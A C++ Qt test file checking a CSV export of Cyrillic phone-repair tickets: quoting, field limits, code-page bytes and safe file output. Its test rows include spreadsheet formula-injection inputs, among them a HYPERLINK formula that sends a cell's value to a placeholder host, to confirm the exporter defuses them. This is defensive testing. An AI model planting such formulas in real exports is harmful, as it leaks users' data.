// The CSV export byte for byte: quoting, Cyrillic, empty cells, long fields, and which
// records become lines; and the command's output file, replaced only when complete.
#include "TestMain.h"
#include "TestSupport.h"
#include "ToolFixtures.h"
#include "tools/CsvExport.h"

#include <QFile>
#include <QTest>

#include <sys/stat.h>

using namespace toolfixtures;

namespace {

// The UTF-8 byte order mark and the titles of 15 columns. A ticket's last three fields, firm,
// master and contacts, have no column.
const QByteArray kHead = QByteArrayLiteral(
    "\xEF\xBB\xBF№ кв.;ФИО;№ тел;Модель телефона;IMEI;№ АКБ;Неисправность;Дата приема;Ор Цена;"
    "Дата возврата;Гот.;Коплект;Себестоим;Цена;Кв\r\n");

// Takes the bytes of the literal as they stand, up to the first zero byte.
QByteArray utf8(const char *text)
{
    return QByteArray(text);
}

} // namespace

class CsvExportTest : public QObject
{
    Q_OBJECT

private slots:
    void bytesOfTheExport_data()
    {
        QTest::addColumn<QByteArray>("registerBytes");
        QTest::addColumn<QByteArray>("csv");

        QTest::newRow("empty register") << QByteArray() << kHead;

        QTest::newRow("plain ticket, kit with ';' quoted")
            << registerOf({ticket(QStringLiteral("1"))}, 2)
            << kHead
                + utf8("1;Иванов И.И.;-;Nokia 3310;350000000000001;BL-5C;не вкл.;05.03.2009;150;;-;"
                       "\"ТА;АКБ\";;;\r\n");

        QStringList odd = ticket(QStringLiteral("7"), QStringLiteral("ООО \"Связь\""));
        odd[2] = QStringLiteral("0501234567");
        odd[6] = QStringLiteral("не вкл.\r\nпосле воды\nи падения");
        odd[9] = QStringLiteral("06.03.2009");
        odd[11] = QString();
        odd[12] = QStringLiteral("a;b\"c");
        odd[13] = QStringLiteral("300");
        odd[14] = QStringLiteral("+");
        QTest::newRow("quotes, line breaks, separator inside cells") << registerOf({odd}, 8)
                                                                     << kHead
                + utf8("7;\"ООО \"\"Связь\"\"\";0501234567;Nokia 3310;350000000000001;BL-5C;"
                       "\"не вкл.\r\nпосле воды\nи падения\";05.03.2009;150;06.03.2009;-;;"
                       "\"a;b\"\"c\";300;+\r\n");

        // 50 characters is the most a field holds; a length byte above 50 reads 50.
        QStringList full = ticket(QStringLiteral("3"), QString(50, QChar(u'Ж')));
        QByteArray longer = recordbytes::record(full, 4);
        longer[51] = char(200);
        const QByteArray fifty = QString(50, QChar(u'Ж')).toUtf8();
        QTest::newRow("50-character field and a length byte above 50")
            << recordbytes::record(full, 4) + longer
            << kHead + utf8("3;") + fifty
                + utf8(";-;Nokia 3310;350000000000001;BL-5C;не вкл.;05.03.2009;150;;-;"
                       "\"ТА;АКБ\";;;\r\n3;")
                + fifty
                + utf8(";-;Nokia 3310;350000000000001;BL-5C;не вкл.;05.03.2009;150;;-;"
                       "\"ТА;АКБ\";;;\r\n");

        // Skipped and cut as the program skips and cuts: a record without a ticket number,
        // the bytes after the last whole record.
        QStringList noNumber = ticket(QString());
        QTest::newRow("record without number and a partial record")
            << registerOf({ticket(QStringLiteral("1")), noNumber, ticket(QStringLiteral("2"))}, 3)
                + QByteArray(100, 'x')
            << kHead
                + utf8("1;Иванов И.И.;-;Nokia 3310;350000000000001;BL-5C;не вкл.;05.03.2009;150;;-;"
                       "\"ТА;АКБ\";;;\r\n"
                       "2;Иванов И.И.;-;Nokia 3310;350000000000001;BL-5C;не вкл.;05.03.2009;150;;-;"
                       "\"ТА;АКБ\";;;\r\n");

        // A cell a spreadsheet would compute or follow gets an apostrophe in front; a phone, a
        // number and the marks "+" and "-" stay as they are.
        QStringList formulas = ticket(QStringLiteral("1"), QStringLiteral("=1+1"));
        formulas[2] = QStringLiteral("+7 912 345-67-89");
        formulas[3] = QStringLiteral("-2+3");
        formulas[4] = QStringLiteral("@SUM(1)");
        formulas[5] = QStringLiteral("\tx");
        formulas[6] = QStringLiteral("=HYPERLINK(\"http://x?\"&C2;\"Жми\")");
        formulas[8] = QStringLiteral("-20");
        formulas[9] = QStringLiteral("+");
        formulas[11] = QStringLiteral("+(050) 12-34");
        formulas[12] = QStringLiteral("\rx");
        formulas[13] = QStringLiteral("+1+1");
        formulas[14] = QStringLiteral("-");
        QTest::newRow("cells a spreadsheet would compute") << registerOf({formulas}, 2)
                                                           << kHead
                + utf8("1;'=1+1;+7 912 345-67-89;'-2+3;'@SUM(1);'\tx;"
                       "\"'=HYPERLINK(\"\"http://x?\"\"&C2;\"\"Жми\"\")\";05.03.2009;-20;+;-;"
                       "+(050) 12-34;\"'\rx\";'+1+1;-\r\n");

        // A spreadsheet may drop control characters in front of a cell, so the character after
        // them counts; the cell keeps every byte, the apostrophe goes first.
        QStringList behind = ticket(QStringLiteral("1"), QStringLiteral("\0=2+2"));
        behind[2] = QStringLiteral("\x01\x1F@SUM(1)");
        behind[3] = QStringLiteral("\0-2+3");
        behind[4] = QStringLiteral("\0-20");
        behind[5] = QStringLiteral("\x02+7 912");
        behind[6] = QStringLiteral("\0\0");
        behind[8] = QStringLiteral("\x7F=1");
        behind[11] = QStringLiteral(" =1");
        QTest::newRow("formulas behind control characters") << registerOf({behind}, 2)
                                                            << kHead
                + QByteArrayLiteral("1;'\0=2+2;'\x01\x1F@SUM(1);'\0-2+3;\0-20;\x02+7 912;\0\0;"
                                    "05.03.2009;\x7F=1;;-; =1;;;\r\n");

        // Every byte of the code page, the unassigned 0x98 included, comes out as its
        // character in UTF-8.
        QByteArray record = recordbytes::record(ticket(QStringLiteral("9")), 10);
        record[52] = char(0x98);
        record[53] = char(0xB9);
        record[51] = 2;
        QTest::newRow("code page bytes") << record
                                         << kHead
                + utf8("9;\xC2\x98№;-;Nokia 3310;350000000000001;BL-5C;не вкл.;05.03.2009;150;;-;"
                       "\"ТА;АКБ\";;;\r\n");
    }

    void bytesOfTheExport()
    {
        QFETCH(QByteArray, registerBytes);
        QFETCH(QByteArray, csv);
        QCOMPARE(tools::CsvWriter::exportRegister(registerBytes), csv);

        // The program writes the same bytes to standard output and into a file.
        testsupport::WorkingFolder folder;
        QVERIFY(testsupport::writeFile(QStringLiteral("base.dat"), registerBytes));
        // No register is named, so the program takes base.dat from the working folder.
        const ToolRun toStdout = runTool({QStringLiteral("export")});
        QCOMPARE(toStdout.exitCode, 0);
        QCOMPARE(toStdout.out, csv);
        const ToolRun toFile = runTool({QStringLiteral("export"), QStringLiteral("base.dat"),
                                        QStringLiteral("--output"), QStringLiteral("tickets.csv")});
        QCOMPARE(toFile.exitCode, 0);
        QCOMPARE(testsupport::readFile(QStringLiteral("tickets.csv")), csv);
        // Only the register and the export may be there: writing the file must leave nothing
        // temporary beside it.
        QCOMPARE(namesIn(folder.path()),
                 (QStringList {QStringLiteral("base.dat"), QStringLiteral("tickets.csv")}));
    }

    void failedExportTouchesNothing_data()
    {
        QTest::addColumn<QStringList>("arguments");
        QTest::addColumn<int>("status");
        QTest::addColumn<QString>("message");
        QTest::newRow("missing register")
            << QStringList {QStringLiteral("export"), QStringLiteral("none.dat"),
                            QStringLiteral("--output"), QStringLiteral("old.csv")}
            << 2 << QStringLiteral("«none.dat»: нет такого файла");
        QTest::newRow("register is a folder")
            << QStringList {QStringLiteral("export"), QStringLiteral("sub"),
                            QStringLiteral("--output"), QStringLiteral("old.csv")}
            << 2 << QStringLiteral("«sub»: это папка");
        QTest::newRow("output over the register itself")
            << QStringList {QStringLiteral("export"), QStringLiteral("--output=./base.dat")} << 2
            << QStringLiteral("и есть база");
        QTest::newRow("output folder missing")
            << QStringList {QStringLiteral("export"), QStringLiteral("--output"),
                            QStringLiteral("nowhere/t.csv")}
            << 2 << QStringLiteral("«nowhere/t.csv»: нет такого файла");
        QTest::newRow("unknown option")
            << QStringList {QStringLiteral("export"), QStringLiteral("--out"),
                            QStringLiteral("x.csv")}
            << 2 << QStringLiteral("Неизвестный параметр «--out»");
        QTest::newRow("two registers")
            << QStringList {QStringLiteral("export"), QStringLiteral("base.dat"),
                            QStringLiteral("old.csv")}
            << 2 << QStringLiteral("Лишний аргумент «old.csv»");
        QTest::newRow("unknown format")
            << QStringList {QStringLiteral("export"), QStringLiteral("--output"),
                            QStringLiteral("old.csv"), QStringLiteral("--format=pdf")}
            << 2 << QStringLiteral("Неизвестный формат «pdf»; есть csv и xlsx");
        QTest::newRow("workbook without an output")
            << QStringList {QStringLiteral("export"), QStringLiteral("--format"),
                            QStringLiteral("xlsx")}
            << 2 << QStringLiteral("Книге xlsx нужен --output ВЫХОД");
        QTest::newRow("format twice")
            << QStringList {QStringLiteral("export"), QStringLiteral("--format=csv"),
                            QStringLiteral("--format=xlsx"), QStringLiteral("--output"),
                            QStringLiteral("old.csv")}
            << 2 << QStringLiteral("Параметр «--format» указан дважды");
    }

    // --format says what is written, whatever the output's name; without it the name does.
    void formatChosen_data()
    {
        QTest::addColumn<QStringList>("options");
        QTest::addColumn<QString>("output");
        QTest::addColumn<bool>("workbook");
        QTest::newRow("by the name .xlsx") << QStringList {} << "t.xlsx" << true;
        QTest::newRow("by the name .XLSX") << QStringList {} << "t.XLSX" << true;
        QTest::newRow("by another name") << QStringList {} << "t.csv" << false;
        QTest::newRow("xlsx under another name")
            << QStringList {QStringLiteral("--format"), QStringLiteral("xlsx")} << "t.csv" << true;
        QTest::newRow("csv under .xlsx")
            << QStringList {QStringLiteral("--format=csv")} << "t.xlsx" << false;
        QTest::newRow("XLSX in capitals")
            << QStringList {QStringLiteral("--format=XLSX")} << "t" << true;
    }

    void formatChosen()
    {
        QFETCH(QStringList, options);
        QFETCH(QString, output);
        QFETCH(bool, workbook);
        testsupport::WorkingFolder folder;
        const QByteArray registerBytes = registerOf({ticket(QStringLiteral("1"))}, 2);
        QVERIFY(testsupport::writeFile(QStringLiteral("base.dat"), registerBytes));
        const ToolRun run = runTool(
            QStringList {QStringLiteral("export"), QStringLiteral("--output"), output} + options);
        QVERIFY2(run.exitCode == 0, qPrintable(run.errText()));
        const QByteArray written = testsupport::readFile(output);
        if (workbook)
            QVERIFY2(written.startsWith("PK\x03\x04"), written.left(16).toHex().constData());
        else
            QCOMPARE(written, tools::CsvWriter::exportRegister(registerBytes));
    }

    // Runs each row in a folder with a register, an earlier export and a subfolder, then checks
    // that names and contents are all as before.
    void failedExportTouchesNothing()
    {
        QFETCH(QStringList, arguments);
        QFETCH(int, status);
        QFETCH(QString, message);
        testsupport::WorkingFolder folder;
        const QByteArray registerBytes = registerOf({ticket(QStringLiteral("1"))}, 2);
        QVERIFY(testsupport::writeFile(QStringLiteral("base.dat"), registerBytes));
        QVERIFY(testsupport::writeFile(QStringLiteral("old.csv"), "old"));
        QVERIFY(QDir().mkdir(QStringLiteral("sub")));
        const QStringList before = namesIn(folder.path());

        const ToolRun run = runTool(arguments);
        QCOMPARE(run.exitCode, status);
        QVERIFY2(run.errText().contains(message), qPrintable(run.errText()));
        // A refused export must not put even the header on standard output, where it could pass
        // for an empty register.
        QVERIFY(run.out.isEmpty());
        QCOMPARE(namesIn(folder.path()), before);
        QCOMPARE(testsupport::readFile(QStringLiteral("base.dat")), registerBytes);
        QCOMPARE(testsupport::readFile(QStringLiteral("old.csv")), QByteArray("old"));
    }

    // Export only reads: a register the user may not write is exported all the same.
    void readOnlyRegisterIsExported()
    {
        testsupport::WorkingFolder folder;
        QVERIFY(testsupport::writeFile(QStringLiteral("base.dat"),
                                       registerOf({ticket(QStringLiteral("1"))}, 2)));
        // Opening the file for writing would now fail for an ordinary user, so an export that
        // asked for more than reading would be noticed.
        QVERIFY(QFile::setPermissions(QStringLiteral("base.dat"), QFile::ReadOwner));
        const ToolRun run = runTool({QStringLiteral("export")});
        QCOMPARE(run.exitCode, 0);
        QVERIFY(run.out.startsWith(kHead));
        // More than the header has to come out: the ticket was read, and the register was not
        // taken for an empty one.
        QVERIFY(run.out.size() > kHead.size());
    }
};

// As with any Q_OBJECT class in a .cpp file, the moc output has to be included after the class.
TOLVIK_TEST_CLASS(CsvExportTest)
#include "test_CsvExport.moc"
